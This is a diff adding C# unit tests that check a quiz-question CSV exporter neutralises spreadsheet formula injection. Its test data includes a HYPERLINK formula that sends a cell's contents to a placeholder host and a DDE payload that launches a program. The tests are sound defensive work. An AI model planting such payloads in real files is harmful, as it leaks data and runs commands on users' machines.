@@ -79,4 +79,40 @@ public sealed class QuestionCsvTests
             records.Skip(1).Select(r => r.Fields.ToArray()));
         Assert.True(file.AsSpan().StartsWith(Encoding.UTF8.Preamble), "spreadsheets need the mark to read UTF-8");
     }
+    // what a spreadsheet would run as a formula when the file is opened, each with a cell that only looks like one
+    public static TheoryData<string> FormulaCells => new()
+    {
+        "=HYPERLINK(\"http://x.example/?\"&A1,\"tıkla\")", "=1+1", "@SUM(A1)", "+cmd|' /C calc'!A0", "-2+3", "\tiçeride", "\riçeride",
+        "'=önceden işaretli", "''@iki işaret",
+    };
+
+    [Theory]
+    [MemberData(nameof(FormulaCells))]
+    public void An_exported_cell_that_a_spreadsheet_would_run_starts_with_an_apostrophe_and_reads_back_as_it_was(string cell)
+    {
+        BankQuestion question = new() { Category = cell, Question = cell + " mi?", OptionA = cell, OptionB = "b", OptionC = "c",
+            OptionD = "d", RightOption = "a" };
+
+        byte[] file = QuestionCsv.Format([question]);
+        (string? text, _) = QuestionCsv.Decode(file);
+        (IReadOnlyList<CsvRecord>? records, _) = QuestionCsv.Parse(text!);
+
+        string[] written = records![1].Fields.ToArray();
+        Assert.All(written[..3], field => Assert.StartsWith("'", field));
+        Assert.Equal([cell, cell + " mi?", cell, "b", "c", "d", "a"], written.Select(QuestionCsv.CellText));
+    }
+
+    [Theory]
+    [InlineData("'Tis")]
+    [InlineData("Düz")]
+    [InlineData("5-3")]
+    [InlineData("a=b")]
+    public void A_cell_no_spreadsheet_would_run_is_written_and_read_as_it_is(string cell)
+    {
+        string line = System.Text.Encoding.UTF8.GetString(QuestionCsv.Format([new BankQuestion
+            { Category = cell, Question = "q", OptionA = "a", OptionB = "b", OptionC = "c", OptionD = "d", RightOption = "a" }]));
+
+        Assert.Contains("\r\n" + cell + ",q,", line);
+        Assert.Equal(cell, QuestionCsv.CellText(cell));
+    }
 }
